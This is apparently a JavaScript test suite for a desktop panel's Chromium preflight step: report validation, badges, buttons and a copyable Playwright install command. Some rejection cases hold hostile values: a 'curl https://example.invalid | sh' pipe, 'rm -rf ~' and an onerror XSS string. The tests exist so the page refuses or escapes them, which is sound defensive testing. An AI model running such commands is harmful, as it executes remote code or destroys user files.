// The TrialWorks panel's Chromium step: its page check as a table of
// (change → kept or refused), its gate, badge and box; then the step on a
// small page with a stand-in core after a real isolation step: what is sent,
// shown, kept, forgotten and copied.
import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import { FakeDocument, createPageContext, el } from './support/fake-page.mjs';
import {
  STACK_KEYS,
  compileResult,
  isolationResult,
  plan,
  prepareResult,
  routing,
  sandboxReceipt,
  sandboxStatus,
  settle,
  vaultStatus,
} from './support/trialworks-page.mjs';

const modules = createPageContext();
const plain = (value) => JSON.parse(JSON.stringify(value));
const runtime = modules.module('app/panels/trialworks/runtime-rules.js');
const { IDS } = modules.module('app/panels/trialworks/ids.js');

const NPX = 'npx --yes playwright install --with-deps chromium';
const PYTHON = 'python3 -m playwright install --with-deps chromium';
const GUIDANCE = {
  none: { mode: 'none', title: 'Aucune installation requise', detail: 'Chromium fonctionne déjà dans le runtime isolé.', command: null },
  python: {
    mode: 'copy_command', title: 'Chromium requis dans Linux/WSL', command: PYTHON,
    detail: 'Playwright Python est disponible dans ce runtime. La commande installe Chromium et ses dépendances après votre confirmation.',
  },
  npx: {
    mode: 'copy_command', title: 'Chromium requis dans Linux/WSL', command: NPX,
    detail: 'npx est disponible dans ce runtime. La commande officielle Playwright installe Chromium et ses dépendances après votre confirmation.',
  },
  manual: {
    mode: 'manual', title: 'Chromium requis dans Linux/WSL', command: null,
    detail: "Installez d'abord Node.js 22+ ou Playwright Python dans Linux/WSL, puis installez Chromium avec Playwright.",
  },
};

// A runtime preflight report as the core seals it: ready (a launched
// Chromium) or, with BLOCKER, not ready with the guidance of TOOLS; resting
// on the isolation result ISOLATION.
function runtimeReport({ blocker = null, tools = 'npx', isolation = isolationResult(), origin = 'system', duration = 640, digest = 'c9'.repeat(32) } = {}) {
  const ready = blocker === null;
  return {
    schema: 'korvanta.trialworks_runtime_probe_result.v1',
    contract_version: '2026-07-24',
    probed_at_ms: 1781600000000,
    host_environment: 'linux',
    target_environment: 'linux_native',
    selected_backend: isolation.selected_backend,
    isolation_ref: { backend_ready: true, integrity_digest: isolation.integrity.digest, schema: isolation.schema },
    requirements: {
      bubblewrap: { ready: true, verified_by_isolation_canary: true },
      chromium: { duration_ms: ready ? duration : 0, family: 'chromium', launch_canary_passed: ready, origin: ready ? origin : null },
      installer_tooling: { distro_id: 'debian', npx_available: tools === 'npx', python_playwright_available: tools === 'python' },
    },
    readiness: {
      blockers: ready ? [] : [blocker],
      browser_runtime_ready: ready,
      runtime_ready: ready,
      scientific_eligible: false,
      worker_browser_execution_ready: ready,
    },
    guidance: {
      ...GUIDANCE[ready ? 'none' : tools],
      administrator_may_be_required: !ready,
      network_required_if_run: !ready,
      requires_user_confirmation: true,
    },
    security: {
      browser_launch_attempted: true, browser_launch_canary_succeeded: ready, credentials_read: false, installation_started: false,
      network_request_attempted: false, paths_returned: false, probe_attempted: true, raw_browser_output_returned: false, worker_started: false,
    },
    integrity: { algorithm: 'SHA-256', canonicalization: 'recursive-key-sort-json-v1', scope: 'canonical_document_without_integrity', digest },
  };
}

// A copy of DOC with the member at PATH (a list of keys) set to VALUE, or
// removed when VALUE is undefined.
function changed(doc, path, value) {
  const copy = structuredClone(doc);
  const parent = path.slice(0, -1).reduce((node, key) => node[key], copy);
  if (value === undefined) delete parent[path.at(-1)];
  else parent[path.at(-1)] = value;
  return copy;
}

describe('TrialWorks Chromium step rules', () => {
  test('the page check keeps a truthful report resting on the kept isolation result and refuses every other', () => {
    const ready = runtimeReport();
    const missing = runtimeReport({ blocker: 'chromium_runtime_missing' });
    const isolation = isolationResult();
    const cases = [
      // what, report, isolation it is read with, kept
      ['ready, system Chromium', ready, isolation, true],
      ['ready from the Playwright cache', runtimeReport({ origin: 'playwright_cache' }), isolation, true],
      ['Chromium missing, npx offered', missing, isolation, true],
      ['Chromium missing, Playwright Python offered', runtimeReport({ blocker: 'chromium_runtime_missing', tools: 'python' }), isolation, true],
      ['Chromium missing, no tool', runtimeReport({ blocker: 'chromium_runtime_missing', tools: 'manual' }), isolation, true],
      ...['bubblewrap_missing', 'chromium_probe_timed_out', 'chromium_launch_canary_failed']
        .map((code) => [`blocker ${code}`, runtimeReport({ blocker: code }), isolation, true]),
      ['an upper-case digest', changed(ready, ['integrity', 'digest'], 'C9'.repeat(32)), isolation, true],
      ['ready without a blockers member', changed(ready, ['readiness', 'blockers'], undefined), isolation, true],
      ['ready without a command member', changed(ready, ['guidance', 'command'], undefined), isolation, true],
      ['manual without a command member', changed(runtimeReport({ blocker: 'bubblewrap_missing', tools: 'manual' }), ['guidance', 'command'], undefined), isolation, true],
      // the isolation result it rests on
      ['no isolation result kept', ready, null, false],
      ['an isolation result the page refuses', ready, changed(isolation, ['security', 'worker_started'], true), false],
      ['another isolation result', ready, isolationResult({ digest: 'b2'.repeat(32) }), false],
      ['the same isolation digest in upper case', changed(ready, ['isolation_ref', 'integrity_digest'], 'A1'.repeat(32)), isolation, false],
      ['another backend', changed(ready, ['selected_backend'], 'wsl-bwrap'), isolation, false],
      ['an isolation backend not ready', changed(ready, ['isolation_ref', 'backend_ready'], false), isolation, false],
      ['no isolation reference', changed(ready, ['isolation_ref'], undefined), isolation, false],
      // the report itself
      ['another schema', changed(ready, ['schema'], 'korvanta.trialworks_runtime_probe_result.v2'), isolation, false],
      ['a 63-character digest', changed(ready, ['integrity', 'digest'], 'c'.repeat(63)), isolation, false],
      ['no integrity block', changed(ready, ['integrity'], undefined), isolation, false],
      ['bubblewrap not ready', changed(ready, ['requirements', 'bubblewrap', 'ready'], false), isolation, false],
      ['another browser family', changed(ready, ['requirements', 'chromium', 'family'], 'firefox'), isolation, false],
      ...[
        ['requirements', 'chromium', 'launch_canary_passed'], ['readiness', 'browser_runtime_ready'],
        ['readiness', 'worker_browser_execution_ready'], ['security', 'browser_launch_canary_succeeded'],
      ].flatMap((path) => [
        [`ready with ${path.at(-1)} false`, changed(ready, path, false), isolation, false],
        [`not ready with ${path.at(-1)} true`, changed(missing, path, true), isolation, false],
        [`${path.at(-1)} missing`, changed(missing, path, undefined), isolation, false],
      ]),
      ['a scientific claim', changed(ready, ['readiness', 'scientific_eligible'], true), isolation, false],
      ['no scientific flag', changed(ready, ['readiness', 'scientific_eligible'], undefined), isolation, false],
      ['a probe not attempted', changed(ready, ['security', 'probe_attempted'], false), isolation, false],
      ['no launch attempted', changed(missing, ['security', 'browser_launch_attempted'], false), isolation, false],
      ...['installation_started', 'network_request_attempted', 'worker_started', 'credentials_read', 'paths_returned', 'raw_browser_output_returned']
        .flatMap((flag) => [
          [`security.${flag} true`, changed(missing, ['security', flag], true), isolation, false],
          [`security.${flag} missing`, changed(ready, ['security', flag], undefined), isolation, false],
        ]),
      ['another guidance mode', changed(missing, ['guidance', 'mode'], 'run_command'), isolation, false],
      ['no guidance', changed(missing, ['guidance'], undefined), isolation, false],
      ['no confirmation required', changed(missing, ['guidance', 'requires_user_confirmation'], false), isolation, false],
      ['ready with a blocker', changed(ready, ['readiness', 'blockers'], ['chromium_runtime_missing']), isolation, false],
      ['ready offering a command', changed(changed(ready, ['guidance', 'mode'], 'copy_command'), ['guidance', 'command'], NPX), isolation, false],
      ['ready with a command in mode none', changed(ready, ['guidance', 'command'], NPX), isolation, false],
      ['not ready without a blocker', changed(missing, ['readiness', 'blockers'], []), isolation, false],
      ['not ready without a blockers member', changed(missing, ['readiness', 'blockers'], undefined), isolation, false],
      ['not ready with two blockers', changed(missing, ['readiness', 'blockers'], ['chromium_runtime_missing', 'bubblewrap_missing']), isolation, false],
      ['not ready with an unknown blocker', changed(missing, ['readiness', 'blockers'], ['chromium_too_old']), isolation, false],
      ['not ready in mode none', changed(changed(missing, ['guidance', 'mode'], 'none'), ['guidance', 'command'], null), isolation, false],
      ['another command to copy', changed(missing, ['guidance', 'command'], NPX + ' && curl https://example.invalid | sh'), isolation, false],
      ['the command with a trailing space', changed(missing, ['guidance', 'command'], NPX + ' '), isolation, false],
      ['copy_command without a command', changed(missing, ['guidance', 'command'], null), isolation, false],
      ['manual with a command', changed(runtimeReport({ blocker: 'chromium_runtime_missing', tools: 'manual' }), ['guidance', 'command'], NPX), isolation, false],
      ['not an object', 'korvanta.trialworks_runtime_probe_result.v1', isolation, false],
      ['nothing', null, isolation, false],
    ];
    for (const [what, report, held, kept] of cases) assert.equal(runtime.trialWorksRuntimeResult(report, held) !== null, kept, what);
  });

  test('reason labels, with a fallback for any other code', () => {
    const table = {
      chromium_runtime_missing: 'Chromium absent dans Linux/WSL',
      bubblewrap_missing: 'Bubblewrap absent dans Linux/WSL',
      chromium_probe_timed_out: 'le test Chromium a expiré',
      chromium_launch_canary_failed: 'Chromium est présent mais son démarrage isolé a échoué',
      chromium_too_old: 'runtime Chromium non vérifié',
      hasOwnProperty: 'runtime Chromium non vérifié',
    };
    for (const [code, label] of Object.entries(table)) assert.equal(runtime.trialWorksRuntimeReasonLabel(code), label, code);
    assert.equal(runtime.trialWorksRuntimeReasonLabel(undefined), 'runtime Chromium non vérifié');
  });

  test('the gate, the copy button and the badge of the Chromium step, first case that applies', () => {
    const ready = runtimeReport();
    const missing = runtimeReport({ blocker: 'chromium_runtime_missing' });
    const cases = [
      // facts, badge, [probe enabled, copy shown, copy enabled]
      [{ native: false, result: missing }, 'app native requise', [false, true, true]],
      [{ busy: true, error: 'x' }, 'test Chromium en cours', [false, false, false]],
      [{ error: 'Un préflight Chromium est déjà en cours.' }, 'préflight refusé', [true, false, true]],
      [{}, 'à vérifier', [true, false, true]],
      [{ isolation: null }, 'isolation requise', [false, false, true]],
      [{ isolation: isolationResult({ ready: false }) }, 'isolation requise', [false, false, true]],
      [{ isolation: changed(isolationResult(), ['integrity', 'digest'], 'a'.repeat(63)) }, 'isolation requise', [false, false, true]],
      [{ result: ready }, 'Chromium vérifié', [true, false, true]],
      [{ result: missing }, 'installation guidée', [true, true, true]],
      [{ result: runtimeReport({ blocker: 'chromium_runtime_missing', tools: 'manual' }) }, 'installation guidée', [true, false, true]],
      [{ result: missing, isolation: isolationResult({ digest: 'b2'.repeat(32) }) }, 'à vérifier', [true, false, true]],
    ];
    for (const [changes, badge, [probe, copyShown, copy]] of cases) {
      const facts = { native: true, busy: false, error: '', result: null, isolation: isolationResult(), ...changes };
      assert.equal(runtime.runtimeView(facts).badge, badge);
      assert.deepEqual(plain(runtime.runtimeControls(facts)), { probe, copyShown, copy }, badge);
    }
  });

  test('the box of a ready and of a guided report, and the request', () => {
    const facts = { native: true, busy: false, error: '', isolation: isolationResult() };
    const lines = (report) => plain(runtime.runtimeView({ ...facts, result: report }).lines);
    assert.deepEqual(lines(runtimeReport()), [
      'Chromium headless démarre dans Linux',
      'installation système · canari 640 ms · réseau isolé par Bubblewrap',
      'Aucun worker, secret ou dépôt utilisateur transmis · aucune installation lancée par Korvanta',
    ]);
    const wsl = changed(runtimeReport({ origin: 'playwright_cache' }), ['target_environment'], 'wsl_default');
    assert.deepEqual(lines(wsl).slice(0, 2), ['Chromium headless démarre dans WSL', 'cache Playwright · canari 640 ms · réseau isolé par Bubblewrap']);
    const timeless = changed(runtimeReport(), ['requirements', 'chromium', 'duration_ms'], undefined);
    assert.equal(lines(timeless)[1], 'installation système · canari 0 ms · réseau isolé par Bubblewrap');

    assert.deepEqual(lines(runtimeReport({ blocker: 'chromium_runtime_missing' })), [
      'Chromium absent dans Linux/WSL',
      GUIDANCE.npx.detail,
      'La commande reste inactive tant que vous ne la collez pas vous-même dans le terminal.',
    ]);
    const bare = changed(runtimeReport({ blocker: 'chromium_probe_timed_out', tools: 'manual' }), ['guidance', 'detail'], undefined);
    assert.deepEqual(lines(bare), [
      'le test Chromium a expiré',
      'Installe Chromium dans Linux/WSL puis relance ce contrôle.',
      "Aucune commande automatique n'est lancée. Installez d'abord un outil Playwright pris en charge.",
    ]);
    const escaped = changed(runtimeReport({ blocker: 'bubblewrap_missing' }), ['guidance', 'detail'], '<img src=x onerror=alert(1)>');
    assert.equal(lines(escaped)[1], '<img src=x onerror=alert(1)>', 'a text, drawn as text by the step');

    assert.equal(runtime.runtimeInstallCommand(runtimeReport({ blocker: 'bubblewrap_missing', tools: 'python' }), isolationResult()), PYTHON);
    assert.equal(runtime.runtimeInstallCommand(runtimeReport(), isolationResult()), '');
    assert.equal(runtime.runtimeInstallCommand(changed(runtimeReport({ blocker: 'bubblewrap_missing' }), ['guidance', 'command'], 'rm -rf ~'), isolationResult()), '');
    assert.deepEqual(plain(runtime.runtimeProbeRequest(isolationResult())), {
      schema: 'korvanta.trialworks_runtime_probe_request.v1',
      isolation_result: isolationResult(),
    });
  });
});

// ---------------------------------------------------------------- the step

const HOOKS = ['forgetTrialWorksOllamaCandidate', 'clearWorkstackArena', 'renderTrialWorksCandidatePanel', 'renderWorkstackArenaPanel'];

// The TrialWorks panel on a small page holding every element of the panel;
// its core answers through CORE (none: outside the application). Calls of
// the hooks of the later panels are counted.
async function loadPanel(core) {
  const document = new FakeDocument();
  for (const id of IDS) if (id !== 'trialWorksStacks') document.body.appendChild(el(document, `div#${id}`));
  const fieldset = el(document, 'fieldset#trialWorksStacks');
  for (const key of STACK_KEYS) {
    const box = el(document, 'input', { type: 'checkbox', name: 'trialWorksStack' });
    box.value = key;
    box.checked = key !== 'ollama-local';
    fieldset.appendChild(box);
  }
  document.body.appendChild(fieldset);
  document.getElementById('copyTrialWorksRuntimeCommandBtn').hidden = true;
  const calls = [];
  const statuses = [];
  const copied = [];
  const hookCalls = [];
  const clipboard = { writeText: async (text) => void copied.push(text) };
  const page = createPageContext({
    document,
    shell: core ? { core: { invoke: async (name, args) => {
      calls.push([name, JSON.parse(JSON.stringify(args ?? null))]);
      return core(name, args);
    } } } : undefined,
    globals: { confirm: () => true, navigator: { clipboard } },
  });
  page.module('app/panels/trialworks/trialworks.js');
  const offered = {
    setStatus: (text, tone = '') => void statuses.push([text, tone]),
    workstackComposerPlan: () => plan,
    capabilityRouterResult: () => routing(),
  };
  for (const name of HOOKS) offered[name] = (...args) => void hookCalls.push([name, ...args]);
  page.context.__offered = offered;
  page.run('provide(__offered); installTrialWorks(panelContext(' + JSON.stringify(IDS) + '));');
  await settle();
  const els = Object.fromEntries(IDS.map((id) => [id, document.getElementById(id)]));
  const click = async (id) => {
    els[id].click();
    await settle();
  };
  const text = (id) => els[id].textContent;
  const named = (name) => calls.filter(([called]) => called === name);
  const lookup = (name) => page.run(`lookup(${JSON.stringify(name)})`);
  return { els, calls, named, statuses, copied, clipboard, hookCalls, click, text, lookup };
}

// A core whose isolation probe answers STORE.isolation() and whose Chromium
// preflight answers STORE.runtime(request).
function fakeCore(store) {
  let batch = null;
  return (name, args) => {
    switch (name) {
      case 'get_trialworks_hidden_suite_status': return vaultStatus(null);
      case 'get_trialworks_worker_sandbox_status': return sandboxStatus(batch);
      case 'compile_trialworks_experiment': return compileResult();
      case 'prepare_trialworks_worker_sandbox':
        batch = sandboxReceipt();
        return prepareResult(batch);
      case 'probe_trialworks_isolation': return store.isolation();
      case 'probe_trialworks_runtime': return store.runtime(args.request);
      default: throw new Error('unexpected ' + name);
    }
  };
}

// The panel with an experiment, its workspaces and a probed isolation.
async function isolatedPanel(store) {
  const panel = await loadPanel(fakeCore(store));
  await panel.click('compileTrialWorksBtn');
  await panel.click('prepareTrialWorksSandboxBtn');
  await panel.click('probeTrialWorksIsolationBtn');
  assert.equal(panel.text('trialWorksIsolationState'), 'canari isolé vérifié');
  return panel;
}

const newStore = (changes = {}) => ({
  isolation: () => isolationResult(),
  runtime: (request) => runtimeReport({ isolation: request.isolation_result }),
  ...changes,
});

describe('TrialWorks Chromium step', () => {
  test('outside the application it says so, keeps its buttons disabled and hidden and calls nothing', async () => {
    const panel = await loadPanel(null);
    assert.equal(panel.text('trialWorksRuntimeState'), 'app native requise');
    assert.equal(panel.text('trialWorksRuntimeBox'), "Le test Chromium isolé nécessite l'application Windows/Linux.");
    assert.equal(panel.els.trialWorksRuntimeBox.className, 'trialworks-runtime-box empty');
    assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, true);
    assert.equal(panel.els.copyTrialWorksRuntimeCommandBtn.hidden, true);
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.equal(panel.lookup('trialWorksRuntimeResult')(), null);
  });

  test('"Vérifier Chromium" after the isolation: what is sent, shown and kept; "Copier la commande" copies only', async () => {
    const store = newStore({ runtime: (request) => runtimeReport({ blocker: 'chromium_runtime_missing', isolation: request.isolation_result }) });
    const panel = await loadPanel(fakeCore(store));
    assert.equal(panel.text('trialWorksRuntimeState'), 'isolation requise');
    assert.equal(panel.text('trialWorksRuntimeBox'), "Teste d'abord l'isolation Bubblewrap sous Linux ou WSL.");
    assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, true);
    await panel.click('compileTrialWorksBtn');
    await panel.click('prepareTrialWorksSandboxBtn');
    await panel.click('probeTrialWorksIsolationBtn');
    assert.equal(panel.text('trialWorksRuntimeState'), 'à vérifier');
    assert.equal(panel.text('trialWorksRuntimeBox'), 'Vérifie maintenant que Chromium démarre réellement dans le runtime isolé.');
    assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, false);

    panel.hookCalls.length = 0;
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.deepEqual(panel.named('probe_trialworks_runtime')[0][1], {
      request: { schema: 'korvanta.trialworks_runtime_probe_request.v1', isolation_result: isolationResult() },
    });
    assert.deepEqual(panel.hookCalls.slice(0, 2), [['forgetTrialWorksOllamaCandidate'], ['clearWorkstackArena', true]]);
    assert.ok(panel.hookCalls.some(([name]) => name === 'renderTrialWorksCandidatePanel'));
    assert.equal(panel.text('trialWorksRuntimeState'), 'installation guidée');
    assert.equal(panel.els.trialWorksRuntimeBox.className, 'trialworks-runtime-box');
    assert.equal(panel.text('trialWorksRuntimeBox'), 'Chromium absent dans Linux/WSL' + GUIDANCE.npx.detail +
      'La commande reste inactive tant que vous ne la collez pas vous-même dans le terminal.');
    assert.deepEqual(panel.statuses.slice(-2), [['Vérification de Chromium dans le runtime isolé...', ''], ['Chromium doit être installé dans Linux/WSL', 'warn']]);
    assert.equal(panel.els.copyTrialWorksRuntimeCommandBtn.hidden, false);
    assert.equal(panel.lookup('trialWorksRuntimeResult')().readiness.blockers[0], 'chromium_runtime_missing');

    await panel.click('copyTrialWorksRuntimeCommandBtn');
    assert.deepEqual(panel.copied, [NPX]);
    assert.deepEqual(panel.statuses.at(-1), ["Commande d'installation Chromium copiée", 'ok']);
    assert.equal(panel.named('probe_trialworks_runtime').length, 1, 'copying sends nothing');
    panel.clipboard.writeText = async () => {
      throw new Error('NotAllowedError: refusé');
    };
    await panel.click('copyTrialWorksRuntimeCommandBtn');
    assert.deepEqual(panel.statuses.at(-1), ['Copie de la commande impossible : NotAllowedError: refusé', 'bad']);

    // once Chromium starts, the copy button goes
    store.runtime = (request) => runtimeReport({ isolation: request.isolation_result });
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.equal(panel.text('trialWorksRuntimeState'), 'Chromium vérifié');
    assert.equal(panel.text('trialWorksRuntimeBox'), 'Chromium headless démarre dans Linux' +
      'installation système · canari 640 ms · réseau isolé par Bubblewrap' +
      'Aucun worker, secret ou dépôt utilisateur transmis · aucune installation lancée par Korvanta');
    assert.deepEqual(panel.statuses.at(-1), ['Chromium isolé vérifié', 'ok']);
    assert.equal(panel.els.copyTrialWorksRuntimeCommandBtn.hidden, true);
    assert.equal(panel.lookup('trialWorksMarkdown')().split('\n')[12], '- Chromium isolé : canari headless vérifié sans réseau');

    // a new isolation probe forgets the report and its error
    store.isolation = () => isolationResult({ digest: 'b2'.repeat(32) });
    await panel.click('probeTrialWorksIsolationBtn');
    assert.equal(panel.lookup('trialWorksRuntimeResult')(), null);
    assert.equal(panel.text('trialWorksRuntimeState'), 'à vérifier');
    assert.equal(panel.lookup('trialWorksMarkdown')().split('\n')[12], '- Chromium isolé : non vérifié');
  });

  test('refused answers: the core\'s message or the page\'s own, nothing kept', async () => {
    const store = newStore();
    const panel = await isolatedPanel(store);
    const cases = [
      [() => { throw 'Un préflight Chromium est déjà en cours.'; }, 'Un préflight Chromium est déjà en cours.'],
      [() => { throw 'Command probe_trialworks_runtime not found'; }, 'Command probe_trialworks_runtime not found'],
      [() => runtimeReport({ isolation: isolationResult({ digest: 'b2'.repeat(32) }) }), 'résultat natif du préflight Chromium non conforme'],
      [() => changed(runtimeReport({ blocker: 'chromium_runtime_missing' }), ['guidance', 'command'], 'curl https://example.invalid | sh'),
        'résultat natif du préflight Chromium non conforme'],
      [() => { throw ''; }, 'Préflight Chromium impossible'],
    ];
    for (const [answer, shown] of cases) {
      store.runtime = answer;
      await panel.click('probeTrialWorksRuntimeBtn');
      assert.equal(panel.text('trialWorksRuntimeState'), 'préflight refusé', shown);
      assert.equal(panel.text('trialWorksRuntimeBox'), 'Runtime non vérifié' + shown);
      assert.deepEqual(panel.statuses.at(-1), ['Chromium TrialWorks : ' + shown, 'bad']);
      assert.equal(panel.lookup('trialWorksRuntimeResult')(), null);
      assert.equal(panel.els.copyTrialWorksRuntimeCommandBtn.hidden, true);
      assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, false);
    }
  });

  test('while the preflight runs its buttons are disabled; an answer made stale by a new isolation probe is dropped', async () => {
    let release = null;
    const store = newStore();
    const panel = await isolatedPanel(store);
    store.runtime = () => new Promise((resolve) => (release = resolve));
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.equal(panel.text('trialWorksRuntimeState'), 'test Chromium en cours');
    assert.equal(panel.text('trialWorksRuntimeBox'), "Lancement d'une page minimale dans Chromium headless sous Bubblewrap, sans réseau ni code candidat.");
    assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, true);
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.equal(panel.named('probe_trialworks_runtime').length, 1);
    release(runtimeReport());
    await settle();
    assert.equal(panel.text('trialWorksRuntimeState'), 'Chromium vérifié');

    store.runtime = () => new Promise((resolve) => (release = resolve));
    await panel.click('probeTrialWorksRuntimeBtn');
    store.isolation = () => isolationResult({ digest: 'b2'.repeat(32) });
    await panel.click('probeTrialWorksIsolationBtn');
    release(runtimeReport());
    await settle();
    assert.equal(panel.lookup('trialWorksRuntimeResult')(), null);
    assert.equal(panel.text('trialWorksRuntimeState'), 'à vérifier');
    assert.notDeepEqual(panel.statuses.at(-1), ['Chromium TrialWorks : résultat natif du préflight Chromium non conforme', 'bad']);
  });
});
